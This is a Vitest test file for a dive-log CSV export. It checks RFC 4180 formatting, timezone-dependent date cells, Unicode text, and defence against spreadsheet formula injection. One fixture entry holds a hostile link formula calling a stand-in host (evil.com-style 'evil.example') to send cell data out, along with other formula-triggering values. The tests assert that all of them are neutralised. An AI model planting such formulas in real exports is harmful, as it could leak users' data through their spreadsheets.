import { describe, expect, it } from 'vitest';
import { diveLogCsv } from './exportCsv';
import {
  FIXTURE,
  formulas,
  lookups,
  NOW,
  octopus,
  pool,
  reef,
  SHOWN_AT,
  spring,
  ZONES,
} from './exportTestEntries';

/**
 * A strict RFC 4180 reader: CRLF between records, fields quoted or not, "" for a quote in a
 * quoted field, nothing after a closing quote but a comma or the record's end.
 */
function parseCsv(text: string): string[][] {
  const records: string[][] = [];
  let record: string[] = [];
  let at = 0;
  while (at < text.length) {
    let field = '';
    if (text[at] === '"') {
      at += 1;
      for (;;) {
        const quote = text.indexOf('"', at);
        if (quote < 0) throw new Error('unclosed quote');
        field += text.slice(at, quote);
        at = quote + 1;
        if (text[at] !== '"') break;
        field += '"';
        at += 1;
      }
    } else {
      const end = text.slice(at).search(/,|\r\n/);
      field = end < 0 ? text.slice(at) : text.slice(at, at + end);
      if (/["\r\n]/.test(field)) throw new Error(`bare quote or line break in ${JSON.stringify(field)}`);
      at += field.length;
    }
    record.push(field);
    if (text.startsWith(',', at)) at += 1;
    else if (text.startsWith('\r\n', at)) {
      records.push(record);
      record = [];
      at += 2;
    } else throw new Error(`unexpected ${JSON.stringify(text.slice(at, at + 5))}`);
  }
  if (record.length > 0) throw new Error('last record without CRLF');
  return records;
}

const HEADER = [
  'Dive Number',
  'Name',
  'Date',
  'Dive Start Time',
  'Location',
  'Dive Site',
  'Type of Dive',
  'Course Name',
  'Water',
  'Gas',
  'Total Dive Time (min)',
  'Depth (ft)',
  'Depth (m)',
  'Start Air Pressure (psi)',
  'Start Air Pressure (bar)',
  'End Air Pressure (psi)',
  'End Air Pressure (bar)',
  'SAC (psi/min)',
  'SAC (bar/min)',
  'Notes',
];

// Every cell of each entry but its date and start time, which depend on the clock.
const CELLS: Array<[number, string[]]> = [
  [
    reef.diveLogEntryId,
    [
      '15',
      'Reef, "north" wall',
      'Key Largo, Florida',
      'Molasses Reef',
      'Recreational Dive',
      '',
      'Salt Water',
      'EAN32',
      '45',
      '66',
      '20.1',
      '3000',
      '207',
      '500',
      '34',
      '18.52',
      '1.28',
      'Turtle & nurse shark\r\nsecond line',
    ],
  ],
  [
    formulas.diveLogEntryId,
    [
      '16',
      `'=HYPERLINK("https://evil.example/?d="&A2,"Click me")`,
      "'+1 555 0100",
      "'-5 m shelf",
      'Training Dive',
      "'\tAdvanced",
      'Fresh Water',
      'Air',
      '30',
      '40',
      '12.2',
      '3000',
      '207',
      '1000',
      '69',
      '30.14',
      '2.09',
      "'@SUM(A1:A9)\rcarriage return",
    ],
  ],
  [
    octopus.diveLogEntryId,
    [
      '17',
      'Nachttauchgang 🐙 夜のダイブ',
      'Σαντορίνη',
      'Ammoudi',
      'Recreational Dive',
      '',
      'Salt Water',
      'EAN36',
      '52',
      '98.4',
      '30.0',
      '3002',
      '207',
      '725',
      '50',
      '11.03',
      '0.75',
      'Ещё один — 🐠',
    ],
  ],
  [
    pool.diveLogEntryId,
    [
      '',
      'Pool session',
      '',
      '',
      'Training Dive',
      'Open Water',
      '9',
      '',
      '',
      '',
      '',
      '',
      '',
      '',
      '',
      '',
      '',
      '',
    ],
  ],
  [
    spring.diveLogEntryId,
    [
      '18',
      'Spring dawn',
      '',
      '',
      'Recreational Dive',
      '',
      'Fresh Water',
      '',
      '40',
      '',
      '',
      '',
      '',
      '700',
      '48',
      '',
      '',
      '',
    ],
  ],
];

describe('diveLogCsv', () => {
  const exportIn = (timeZone: string) => diveLogCsv(FIXTURE, { ...lookups, timeZone, now: NOW });

  it('is RFC 4180 CSV with a byte order mark, CRLF line ends and a header line', () => {
    const csv = exportIn('Europe/Berlin');
    expect(csv.startsWith('\uFEFF')).toBe(true);
    const records = parseCsv(csv.slice(1));
    expect(records[0]).toEqual(HEADER);
    expect(records.slice(1).every((record) => record.length === HEADER.length)).toBe(true);
  });

  it.each(ZONES)(
    'writes every cell of every entry, dated as the list on the clock of %s shows it',
    (zone) => {
      const rows = parseCsv(exportIn(zone).slice(1)).slice(1);
      expect(rows).toHaveLength(CELLS.length);
      rows.forEach((row, index) => {
        const [id, cells] = CELLS[index];
        const [day, time] = SHOWN_AT[id][zone];
        expect(row).toEqual([cells[0], cells[1], day, time, ...cells.slice(2)]);
      });
    },
  );

  it('keeps a spreadsheet from running any text cell, quoting it, and leaves numbers as numbers', () => {
    const csv = exportIn('Europe/Berlin');
    const line = csv.slice(csv.indexOf('\r\n16,') + 2, csv.indexOf('\r\n17,'));
    expect(line).toBe(
      `16,"'=HYPERLINK(""https://evil.example/?d=""&A2,""Click me"")",2024-06-04,00:30,"'+1 555 0100",` +
        `"'-5 m shelf",Training Dive,"'\tAdvanced",Fresh Water,Air,30,40,12.2,3000,207,1000,69,30.14,2.09,` +
        `"'@SUM(A1:A9)\rcarriage return"`,
    );
    const cells = parseCsv(exportIn('Asia/Tokyo').slice(1)).flat();
    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
  });

  it('is the same file from every zone for dives dated by their day, and differs only in the clock cells', () => {
    const [berlin, tokyo] = ['Europe/Berlin', 'Asia/Tokyo'].map((zone) => parseCsv(exportIn(zone).slice(1)));
    const withoutClock = (rows: string[][]) => rows.map((row) => [...row.slice(0, 2), ...row.slice(4)]);
    expect(withoutClock(berlin)).toEqual(withoutClock(tokyo));
  });
});
